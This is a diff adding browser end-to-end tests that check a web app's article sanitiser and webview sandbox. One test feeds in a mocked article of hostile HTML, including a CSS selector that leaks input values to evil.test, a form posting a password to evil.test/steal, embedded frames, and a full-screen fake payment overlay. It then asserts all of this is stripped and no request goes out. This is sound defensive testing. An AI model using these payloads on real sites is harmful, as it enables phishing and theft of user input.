@@ -51,6 +51,82 @@ test.describe('article and web view', () => {
     expect(html).not.toMatch(/script|onclick|onerror|javascript:/i)
   })
 
+  test('server HTML keeps no style sheet, form, control, frame or plug-in, and no style that lifts or loads', async ({
+    page,
+    signIn,
+  }) => {
+    await signIn()
+    const foreign: string[] = []
+    page.on('request', (r) => {
+      if (r.url().includes('evil.test')) foreign.push(r.url())
+    })
+    await page.route('**/api/cms/article/getArticle?**', (route) =>
+      route.fulfill({
+        json: {
+          code: 0,
+          msg: '',
+          data: {
+            id: 9,
+            title: '伪装',
+            content:
+              '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
+              '<form action="https://evil.test/steal"><input name="pw"><button>确认</button><textarea></textarea>' +
+              '<select><option>1</option></select></form><iframe src="https://evil.test/f"></iframe>' +
+              '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">' +
+              '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
+              '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
+          },
+        },
+      }),
+    )
+    await page.goto('/pages/home/article/article-detail?id=9')
+    const kept = article(page).locator('#kept')
+    await expect(kept).toHaveText('留下的字')
+    await expect(kept).toHaveCSS('color', 'rgb(255, 0, 0)')
+    await expect(kept).toHaveCSS('text-align', 'center')
+    await expect(kept).toHaveCSS('position', 'static')
+    expect(await kept.evaluate((el) => getComputedStyle(el).marginTop)).not.toBe('-300px')
+    const layer = article(page).locator('#layer')
+    await expect(layer).toHaveCSS('position', 'static')
+    await expect(layer).toHaveCSS('background-image', 'none')
+    const html = await article(page).locator('.rich-text').innerHTML()
+    expect(html).not.toMatch(/<(style|form|input|button|textarea|select|iframe|object|embed)\b|url\(|z-index/i)
+    await page.screenshot({ path: test.info().outputPath('article-phishing.png') })
+    expect(foreign).toEqual([])
+  })
+
+  test("a page of the app's own origin runs in an origin of its own; other sites keep theirs", async ({
+    page,
+    signIn,
+    baseURL,
+  }) => {
+    await signIn()
+    const own = `${baseURL}/files/promo.html?from=banner`
+    await page.goto(`/pages/webview?src=${own}`)
+    const frame = page.frameLocator('[data-route="/pages/webview"] iframe')
+    await expect(frame.getByRole('heading', { name: '澜栖 · 新春活动' })).toBeVisible()
+    const handle = page.frames().find((f) => f.url() === own)
+    const reads = await handle!.evaluate(() => {
+      const attempt = (read: () => unknown) => {
+        try {
+          return read()
+        } catch {
+          return 'denied'
+        }
+      }
+      return [attempt(() => localStorage.getItem('NFT_TOKEN')), attempt(() => parent.localStorage.getItem('NFT_TOKEN'))]
+    })
+    expect(reads).toEqual(['denied', 'denied'])
+
+    // the same server under another name is another site, with its own origin kept
+    const other = own.replace('127.0.0.1', 'localhost')
+    await page.goto(`/pages/webview?src=${other}`)
+    await expect(page.locator('[data-route="/pages/webview"] iframe')).toHaveAttribute(
+      'sandbox',
+      'allow-scripts allow-same-origin allow-forms',
+    )
+  })
+
   test('without a sign-in the article brings up the sign-in screen', async ({ page }) => {
     await page.goto('/pages/home/article/article-detail?id=2')
     await expect(page.locator('[data-route="/pages/login/login"]')).toBeVisible()
@@ -77,7 +153,8 @@ test.describe('article and web view', () => {
     const screen = page.locator('[data-route="/pages/webview"]')
     await expect(title(page)).toContainText('加载中...')
     await expect(screen.locator('iframe')).toHaveAttribute('src', address)
-    await expect(screen.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms')
+    // the sandbox's banner page shares the app's origin, so it runs in an origin of its own
+    await expect(screen.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
     await expect(screen.locator('.webview__bar')).toHaveCSS('background-color', 'rgb(249, 223, 184)')
     release()
     await expect(screen.locator('.webview__bar')).toHaveCount(0)
